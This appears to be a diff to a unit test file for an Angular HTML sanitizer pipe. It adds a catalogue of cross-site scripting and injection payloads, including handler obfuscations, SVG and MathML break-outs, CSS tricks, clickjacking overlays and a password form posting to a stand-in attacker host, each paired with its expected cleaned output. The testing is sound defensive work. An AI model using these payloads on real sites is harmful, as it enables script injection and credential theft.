@@ -18,38 +18,174 @@ function setUp(apiBase = 'https://api.city.test/v1') {
   return { pipe, unwrap, sanitizer: TestBed.inject(DomSanitizer) };
 }
 
+const FRAME =
+  'allow="autoplay; encrypted-media; fullscreen; picture-in-picture" sandbox="allow-scripts allow-same-origin allow-presentation"';
+
+/** Server HTML as an attacker would write it, and what is left of it. */
+const HOSTILE_HTML: [string, string, string][] = [
+  // scripts and handlers
+  ['a script', '<p>Hi</p><script>alert(1)</script>', '<p>Hi</p>'],
+  ['an image error handler', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
+  [
+    'a handler among formatting',
+    '<div onclick="steal()" style="color: red">x</div>',
+    '<div style="color: red">x</div>',
+  ],
+  ['handlers in odd spellings', '<img/src="x.png"/ONERROR=alert(1) onload  =  "x()">', '<img src="x.png">'],
+  ['a handler after a quoted ">"', '<b title="a>b" onmouseover="x()">b</b>', '<b title="a&gt;b">b</b>'],
+  [
+    'a details toggle handler',
+    '<details open ontoggle="alert(1)">d</details>',
+    '<details open="">d</details>',
+  ],
+  ['a javascript: link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
+  ['a javascript: link with a tab inside', '<a href="jav&#x09;ascript:alert(1)">go</a>', '<a>go</a>'],
+  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">go</a>', '<a>go</a>'],
+  ['a base element', '<base href="https://evil.test/"><a href="/x">x</a>', '<a href="/x">x</a>'],
+  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">x', 'x'],
+  ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">x', 'x'],
+  [
+    'a noscript break-out',
+    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
+    '<p></p>',
+  ],
+  ['a template', '<template><img src="x" onerror="alert(1)"></template>x', 'x'],
+  // SVG and MathML
+  ['a script in SVG', '<svg><script>alert(1)</script></svg>', '<svg></svg>'],
+  [
+    'an SVG load handler',
+    '<svg onload="alert(1)"><circle r="1"></circle></svg>',
+    '<svg><circle r="1"></circle></svg>',
+  ],
+  [
+    'an SVG link to script',
+    '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
+    '<svg><a><text>x</text></a></svg>',
+  ],
+  [
+    'an SVG animation to script',
+    '<svg><animate attributeName="href" values="javascript:alert(1)"></animate></svg>',
+    '<svg></svg>',
+  ],
+  [
+    'an SVG use of outside markup',
+    '<svg><use href="data:image/svg+xml,<svg id=%22x%22></svg>#x"></use></svg>',
+    '<svg></svg>',
+  ],
+  [
+    'SVG foreign HTML',
+    '<svg><foreignObject><iframe src="https://evil.test/"></iframe></foreignObject></svg>',
+    '<svg></svg>',
+  ],
+  ['an SVG style sheet', '<svg><style>ion-tab-bar{display:none}</style></svg>', '<svg></svg>'],
+  [
+    'a MathML style break-out',
+    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
+    '<math><mtext><table></table></mtext></math>',
+  ],
+  [
+    'a MathML link to script',
+    '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
+    '<math>x</math>',
+  ],
+  // forms
+  [
+    'a password form posting away',
+    '<form action="https://evil.test/steal" method="post"><input type="password" name="pw"><button>Sign in</button></form>',
+    'Sign in',
+  ],
+  ['a button with a form action', '<button formaction="https://evil.test/">go</button>', 'go'],
+  [
+    'choices and a text box',
+    '<select name="s"><option>a</option></select><textarea name="t">t</textarea>',
+    'at',
+  ],
+  // restyling and layers
+  ['a style sheet', '<style>ion-tab-bar{display:none}</style><p>x</p>', '<p>x</p>'],
+  [
+    'a transparent layer over the page',
+    '<div style="position:fixed;inset:0;z-index:99999;background:transparent">x</div>',
+    '<div>x</div>',
+  ],
+  [
+    'placing among formatting',
+    '<p style="color:#c00; position:absolute; top:0; font-weight:bold; transform:scale(9); display:none">x</p>',
+    '<p style="color: #c00; font-weight: bold">x</p>',
+  ],
+  [
+    'pictures fetched by a style',
+    '<p style="background-color: red; border-image: url(https://evil.test/x.png) 30; width: 10px; background: url(https://evil.test/y.png)">x</p>',
+    '<p style="background-color: red; width: 10px">x</p>',
+  ],
+  [
+    'a property hidden in a comment',
+    '<p style="color: red/*;*/;position/**/:fixed">x</p>',
+    '<p style="color: red">x</p>',
+  ],
+  ['an escaped property', '<p style="po\\73ition: fixed; color: red">x</p>', '<p style="color: red">x</p>'],
+  [
+    'an unclosed string',
+    '<p style="color: red; font-family: &quot;x&#10;; position: fixed">x</p>',
+    '<p style="color: red">x</p>',
+  ],
+  ["the kit's page class", '<div class="ion-page">x</div>', '<div>x</div>'],
+  ["the start veil's class", '<div class="wrapper-loading-app"></div>', '<div></div>'],
+  ['an open dialog', '<dialog open>x</dialog>', 'x'],
+  // windows and frames
+  [
+    'a link into the top window',
+    '<a href="https://x.test/" target="_top">x</a>',
+    '<a href="https://x.test/">x</a>',
+  ],
+  [
+    'a link into a named frame',
+    '<a href="https://x.test/" target="player">x</a>',
+    '<a href="https://x.test/">x</a>',
+  ],
+  ['a frame of another host', '<iframe src="https://evil.test/"></iframe>', `<iframe ${FRAME}></iframe>`],
+  ['a frame of markup', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', `<iframe ${FRAME}></iframe>`],
+  ['a frame of script', '<iframe src="javascript:alert(1)"></iframe>', `<iframe ${FRAME}></iframe>`],
+  [
+    'a frame of a look-alike host',
+    '<iframe src="https://www.youtube.com.evil.test/embed/a"></iframe>',
+    `<iframe ${FRAME}></iframe>`,
+  ],
+  [
+    "a player's own permissions",
+    '<iframe src="https://www.youtube.com/embed/abc" allow="camera; microphone; geolocation" sandbox="allow-top-navigation allow-popups allow-forms"></iframe>',
+    `<iframe src="https://www.youtube.com/embed/abc" allow="autoplay; encrypted-media; fullscreen; picture-in-picture" sandbox="allow-scripts allow-same-origin allow-presentation"></iframe>`,
+  ],
+];
+
 describe('SafeDomPipe', () => {
   describe('html', () => {
-    it.each([
-      ['<p>Hi</p><script>alert(1)</script>', '<p>Hi</p>'],
-      ['<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
-      ['<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
-      ['<svg><script>alert(1)</script></svg>', '<svg></svg>'],
-      ['<div onclick="steal()" style="color: red">x</div>', '<div style="color: red">x</div>'],
-      ['<iframe src="https://evil.test/"></iframe>', '<iframe></iframe>'],
-      ['<iframe srcdoc="<script>alert(1)</script>"></iframe>', '<iframe></iframe>'],
-    ])('cleans %s', (html, expected) => {
+    it.each(HOSTILE_HTML)('cleans %s', (_what, html, expected) => {
       const { pipe, unwrap } = setUp();
       expect(unwrap(pipe.transform(html, 'html'))).toBe(expected);
     });
 
     it.each([
-      '<p class="lead"><b>Open</b> <i>daily</i><br><span data-id="3">9:00</span></p>',
+      '<p dir="ltr"><b>Open</b> <i>daily</i><br><span data-id="3">9:00</span></p>',
       '<a href="https://city.test/map?x=1&amp;iframe">map</a>',
       '<a href="tel:+85312345678">call</a>',
       '<table><tbody><tr><td>1</td></tr></tbody></table>',
-      '<iframe src="https://www.youtube.com/embed/abc" allowfullscreen=""></iframe>',
+      '<p style="text-align: center; margin: 0 auto; padding-left: 4px; border: 1px solid #ccc; font: italic 14px serif; text-decoration: underline">x</p>',
+      '<img src="/media/a.png" style="width: 100%; max-width: 320px; height: auto; border-radius: 4px">',
+      `<iframe src="https://www.youtube.com/embed/abc" allowfullscreen="" ${FRAME}></iframe>`,
     ])('keeps formatting, links and players: %s', (html) => {
       const { pipe, unwrap } = setUp();
       expect(unwrap(pipe.transform(html, 'html'))).toBe(html);
     });
 
-    it('keeps a link target and cuts the opened page off from the app', () => {
-      const { pipe, unwrap } = setUp();
-      expect(unwrap(pipe.transform('<a href="https://x.test" target="_blank">x</a>', 'html'))).toBe(
-        '<a href="https://x.test" target="_blank" rel="noopener noreferrer">x</a>',
-      );
-    });
+    it.each(['_blank', '_BLANK '])(
+      'keeps a %s target and cuts the opened page off from the app',
+      (target) => {
+        const { pipe, unwrap } = setUp();
+        expect(unwrap(pipe.transform(`<a href="https://x.test" target="${target}">x</a>`, 'html'))).toBe(
+          '<a href="https://x.test" target="_blank" rel="noopener noreferrer">x</a>',
+        );
+      },
+    );
 
     it('gives an empty text for no value', () => {
       const { pipe, unwrap } = setUp();
